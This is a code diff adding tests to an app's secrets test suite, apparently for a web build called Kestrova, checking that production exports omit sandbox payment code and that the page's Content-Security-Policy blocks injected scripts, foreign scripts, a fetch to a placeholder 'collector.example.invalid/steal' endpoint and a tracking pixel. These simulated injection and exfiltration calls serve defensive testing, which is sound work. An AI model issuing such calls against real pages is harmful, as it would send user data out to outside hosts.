@@ -1,7 +1,10 @@
-import { readdirSync, readFileSync, statSync } from 'node:fs';
+import { mkdtempSync, readdirSync, readFileSync, rmSync, statSync } from 'node:fs';
+import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 
-import { EXPORT_DIR } from './export';
+import { exportWeb } from '../scripts/export_web';
+import { inlineScripts } from '../scripts/web_csp';
+import { EXPORT_DIR, PLACEHOLDER_ORIGIN } from './export';
 import { DEMO, expect, test } from './fixtures';
 
 const KEY_SHAPES: [string, RegExp][] = [
@@ -17,6 +20,22 @@ function filesUnder(dir: string): string[] {
     const path = join(dir, name);
     return statSync(path).isDirectory() ? filesUnder(path) : [path];
   });
+}
+
+/** Texts only the sandbox checkout puts into a bundle. */
+const SANDBOX_MARKERS = ['/__sandbox/gateway/pay', 'sandbox-sheet', 'Pay (sandbox)'];
+
+function scriptsUnder(dir: string): string {
+  return filesUnder(dir)
+    .filter((f) => f.endsWith('.js'))
+    .map((f) => readFileSync(f, 'utf8'))
+    .join('\n');
+}
+
+function policyOf(html: string): Record<string, string[]> {
+  const content = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? '';
+  const text = content.replace(/&#39;|&apos;/g, "'").replace(/&quot;/g, '"').replace(/&amp;/g, '&');
+  return Object.fromEntries(text.split('; ').map((d) => [d.split(' ')[0]!, d.split(' ').slice(1)]));
 }
 
 test.describe('secrets', () => {
@@ -57,5 +76,100 @@ test.describe('secrets', () => {
       expect(secret.length).toBeGreaterThan(3);
       expect(all.includes(secret)).toBe(false);
     }
+  });
+
+  test('a production export holds no sandbox checkout, and its page carries the policy of its API host', () => {
+    test.setTimeout(300_000);
+    // The sandbox build of this run holds the markers, so their absence below means something.
+    const sandboxBuild = scriptsUnder(EXPORT_DIR);
+    for (const marker of SANDBOX_MARKERS) expect(sandboxBuild.includes(marker), marker).toBe(true);
+
+    const dir = mkdtempSync(join(tmpdir(), 'kestrova-production-web-'));
+    try {
+      exportWeb(
+        dir,
+        {
+          ...process.env,
+          CI: '1',
+          EXPO_PUBLIC_API_HOST: 'https://api.kestrova.example',
+          EXPO_PUBLIC_PAYMENTS: 'razorpay',
+          EXPO_PUBLIC_MAP_TILES: '',
+        },
+        { quiet: true },
+      );
+      const scripts = scriptsUnder(dir);
+      expect(scripts).toContain('https://api.kestrova.example');
+      expect(scripts).toContain('https://checkout.razorpay.com/v1/checkout.js');
+      for (const marker of SANDBOX_MARKERS) expect(scripts.includes(marker), marker).toBe(false);
+
+      const html = readFileSync(join(dir, 'index.html'), 'utf8');
+      expect(inlineScripts(html)).toEqual([]);
+      const policy = policyOf(html);
+      expect(policy['script-src']).toEqual(["'self'", 'https://checkout.razorpay.com']);
+      expect(policy['connect-src']).toContain('https://api.kestrova.example');
+      expect(policy['img-src']).toEqual(expect.arrayContaining(['https://api.kestrova.example', 'https://tile.openstreetmap.org']));
+      expect(html).not.toContain('127.0.0.1');
+    } finally {
+      rmSync(dir, { recursive: true, force: true });
+    }
+  });
+
+  test('the page policy refuses injected and foreign scripts and foreign calls, and the app works under it', async ({
+    app,
+    page,
+    sandbox,
+  }) => {
+    app.expectsRefusals = true;
+    await app.open();
+    await expect(page.getByText('Welcome to Kestrova')).toBeVisible();
+    const policy = policyOf(await page.content());
+    expect(policy['connect-src']).toContain(sandbox.url);
+    expect(policy['img-src']).toContain(sandbox.url);
+    expect(Object.values(policy).flat()).not.toContain(PLACEHOLDER_ORIGIN);
+
+    const outcome = await page.evaluate(async () => {
+      const refused: string[] = [];
+      document.addEventListener('securitypolicyviolation', (e) => refused.push(`${e.effectiveDirective} ${e.blockedURI}`));
+      const w = window as unknown as Record<string, unknown>;
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__injected = true;';
+      document.head.appendChild(inline);
+      const foreign = document.createElement('script');
+      foreign.src = 'https://scripts.example.invalid/tracker.js';
+      const script = await new Promise((resolve) => {
+        foreign.onload = () => resolve('loaded');
+        foreign.onerror = () => resolve('refused');
+        document.head.appendChild(foreign);
+      });
+      let call = 'sent';
+      try {
+        await fetch('https://collector.example.invalid/steal');
+      } catch {
+        call = 'refused';
+      }
+      const image = new Image();
+      image.src = 'https://pixels.example.invalid/p.gif';
+      await new Promise((resolve) => setTimeout(resolve, 200));
+      return { injected: w.__injected === true, script, call, refused };
+    });
+    expect(outcome).toMatchObject({ injected: false, script: 'refused', call: 'refused' });
+    expect(outcome.refused).toEqual(
+      expect.arrayContaining([
+        'script-src-elem inline',
+        'script-src-elem https://scripts.example.invalid/tracker.js',
+        'connect-src https://collector.example.invalid/steal',
+        'img-src https://pixels.example.invalid/p.gif',
+      ]),
+    );
+
+    // Sign-in, the signed-in chunk, the icon font and the API calls all pass under the policy.
+    const refusedBefore = app.refused.length;
+    await page.getByTestId('auth-login').fill(DEMO.mobile);
+    await page.getByTestId('auth-password').fill(DEMO.password);
+    await page.getByTestId('auth-submit').click();
+    await expect(page.getByTestId('tab-home')).toBeVisible();
+    await page.getByTestId('tab-profile').click();
+    await expect(page.getByText(DEMO.name).first()).toBeVisible();
+    expect(app.refused.slice(refusedBefore)).toEqual([]);
   });
 });
